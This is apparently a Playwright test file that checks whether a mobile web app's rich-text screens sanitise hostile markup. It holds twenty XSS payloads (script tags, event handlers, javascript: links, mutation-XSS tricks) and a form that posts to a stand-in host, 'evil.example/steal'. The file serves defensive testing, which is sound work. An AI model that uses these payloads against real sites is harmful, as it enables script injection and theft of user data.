// Every rich-text screen fed hostile markup in Chromium: no payload runs, leaves the app or covers
// it, and the harmless markup beside it still shows. The profile text is plain text: markup stays its letters.
import { describe, it } from 'vitest'
import type { Page, Route } from 'playwright-core'
import { baseURL, DEMO_MOBILE, shot, open, topSection as top, useBrowser, type PhonePage } from './support'

const tech = useBrowser(DEMO_MOBILE)
const hash = (page: Page) => page.evaluate(() => decodeURIComponent(location.hash))

// Every screen that shows server markup, and how its answer carries the markup (given the server's own answer).
const RICH_SCREENS: { address: string; api: string; data: (html: string, real: Record<string, unknown>) => unknown }[] = [
  { address: '/pages/info/news?id=1', api: 'home/articleDetail', data: (html) => ({ title: '公告', create_time: '2026-12-01 10:00:00', content: html }) },
  { address: '/pages/info/page?id=4', api: 'home/article', data: (html) => ({ title: '关于我们', content: html }) },
  { address: '/pages/wl/info?id=1', api: 'product/product_detail', data: (html, real) => ({ ...real, content: html }) },
]

const EVIL = 'https://evil.example'

// each one, if it ran, would set window.__pwned or leave the app
const PAYLOADS = [
  '<script>window.__pwned = 1</script>',
  '<img src="x" onerror="window.__pwned = 2">',
  '<a class="hit" href="javascript:window.__pwned = 3">打开</a>',
  '<a class="hit" href="data:text/html,<script>parent.__pwned = 4</script>">打开</a>',
  '<svg><script>window.__pwned = 5</script><circle r="4"/></svg>',
  '<svg onload="window.__pwned = 6"><a class="hit" href="javascript:window.__pwned = 6"><text y="10">点</text></a></svg>',
  '<div style="width: expression(window.__pwned = 7); background: url(javascript:window.__pwned = 7)">样式</div>',
  '<iframe src="javascript:parent.__pwned = 8"></iframe><iframe srcdoc="<script>parent.__pwned = 8</script>"></iframe>',
  `<form action="${EVIL}/steal" method="post"><input name="q" value="1"><button class="hit" type="submit">提交</button></form>`,
  `<meta http-equiv="refresh" content="0; url=${EVIL}/">`,
  `<a class="hit" href="${EVIL}/" target="_top">链接</a>`,
  `<base href="${EVIL}/"><a class="hit" href="/pages/index/index">相对链接</a>`,
  '<object data="javascript:window.__pwned = 13"></object><embed src="javascript:window.__pwned = 13">',
  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=window.__pwned=14&gt;"></mglyph></table></mtext></math>',
  '<img src=x onerror="window.__pwned = 15"//',
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=16>"></p></noscript>',
  '&lt;script&gt;window.__pwned = 17&lt;/script&gt;&lt;img src=x onerror="window.__pwned = 17"&gt;',
  '<details open ontoggle="window.__pwned = 18"><summary>展开</summary></details><input autofocus onfocus="window.__pwned = 18">',
  '<a class="hit" href=" jAvAsCrIpT&colon;window.__pwned = 19">大小写</a><a class="hit" href="java&#x09;script:window.__pwned = 19">制表</a>',
  `<style>body { display: none }</style><link rel="stylesheet" href="${EVIL}/x.css"><div style="position: fixed; inset: 0; z-index: 99999; background: #fff">盖住</div>`,
]

const HARMLESS = '<p class="ok-p">第一段文字，<b class="ok-b">加粗的话</b></p><ul class="ok-ul"><li>第一条</li><li>第二条</li></ul><img class="ok-img" src="/attach/records/life-1.svg" alt="">'

/**
 * A signed-in phone whose browser ignores the server's content policy, so what is shown rests on the
 * sanitiser alone (with the policy, Chromium also reports the handlers the sanitiser parses and drops).
 */
function sanitiserOnly(): Promise<PhonePage> {
  return tech.phone(tech.session, { bypassCSP: true })
}

// the screens side by side, each in a context of its own
describe('hostile markup on every rich-text screen', () => {
  // twenty loads of the screen, one per payload: a loaded machine needs more than one test's minute
  it.concurrent.for(RICH_SCREENS)('$address runs none of the payloads, stays on its page and still shows plain markup', { timeout: 180_000 }, async ({ address, api, data }, { expect }) => {
    const p = await sanitiserOnly()
    try {
      const { page } = p
      const dialogs: string[] = []
      page.on('dialog', (d) => {
        dialogs.push(d.message())
        void d.dismiss()
      })
      const evil: string[] = []
      page.on('request', (r) => r.url().startsWith(EVIL) && evil.push(r.url()))

      let payload = ''
      await page.route(`${baseURL()}/apijs/${api}*`, async (route: Route) => {
        const real = (await (await route.fetch()).json()) as { data: Record<string, unknown> }
        await route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify({ status: 200, msg: '', data: data(payload + HARMLESS, real.data) }) })
      })
      await page.route(`${EVIL}/**`, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>elsewhere</p>' }))

      const executed: number[] = []
      for (const [i, html] of PAYLOADS.entries()) {
        payload = html
        await page.goto('about:blank')
        await open(p, address)
        const rich = top(page).locator('.q-rich')
        await rich.locator('.ok-b').waitFor({ timeout: 5000 }).catch(() => {
          throw new Error(`payload ${i + 1}: the harmless markup never showed`)
        })
        // a link or form that leaves loads another document, which has lost this mark
        await page.evaluate(() => ((window as unknown as { __sameDocument?: boolean }).__sameDocument = true))
        // tap every link and button the markup brought, then give anything scheduled a moment
        for (const hit of await rich.locator('a, button, .hit').all()) await hit.click({ timeout: 1000, force: true }).catch(() => {})
        await page.waitForTimeout(300)

        const ran = await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)
        if (ran !== undefined) executed.push(i + 1)
        expect(await hash(page), `payload ${i + 1}`).toBe('#' + address)
        expect(await page.evaluate(() => (window as unknown as { __sameDocument?: boolean }).__sameDocument), `payload ${i + 1} replaced the app`).toBe(true)
        expect(await top(page).getAttribute('data-page')).toBe(address.slice(1).split('?')[0])
        expect(await page.locator('#app').isVisible(), `payload ${i + 1} hid the app`).toBe(true)
        // the harmless markup is still there and drawn
        for (const sel of ['.ok-p', '.ok-b', '.ok-ul li', '.ok-img']) expect(await rich.locator(sel).first().isVisible(), `${sel} after payload ${i + 1}`).toBe(true)
        expect(await rich.locator('.ok-ul li').count()).toBe(2)
        // nothing the markup brought may sit over the app
        const covering = await page.evaluate(() => {
          const el = document.elementFromPoint(187, 40)
          return el?.closest('.q-rich') !== null && el?.closest('.q-rich') !== undefined
        })
        expect(covering, `payload ${i + 1} covers the title bar`).toBe(false)
      }
      await shot(page, 'records-hostile-' + address.split('/').pop()!.split('?')[0])
      expect(executed).toEqual([])
      expect(dialogs).toEqual([])
      expect(evil).toEqual([])
      expect(p.errors.filter((e) => !e.startsWith('Failed to load resource'))).toEqual([])
    } finally {
      await p.page.context().close()
    }
  })
})

describe('markup in the profile text', () => {
  it('shows it as the letters it is, with its line breaks, and runs none of it', async ({ expect }) => {
    const p = await sanitiserOnly()
    try {
      const { page } = p
      const intro = '<img src="x" onerror="window.__pwned = 1"><b>第一行</b>\n第二行'
      await page.route(`${baseURL()}/apijs/usercenter/introduce*`, (route: Route) =>
        route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify({ status: 200, msg: '', data: { intro, life_images: [], health_images: [] } }) }),
      )
      await open(p, '/pages/files/brief')
      const text = top(page).locator('.fbrief__text')
      await expect.poll(() => text.textContent()).toBe(intro)
      expect(await text.locator('img, b').count()).toBe(0)
      expect(await text.evaluate((e) => getComputedStyle(e).whiteSpace)).toMatch(/^pre/)
      expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
    } finally {
      await p.page.context().close()
    }
  })
})
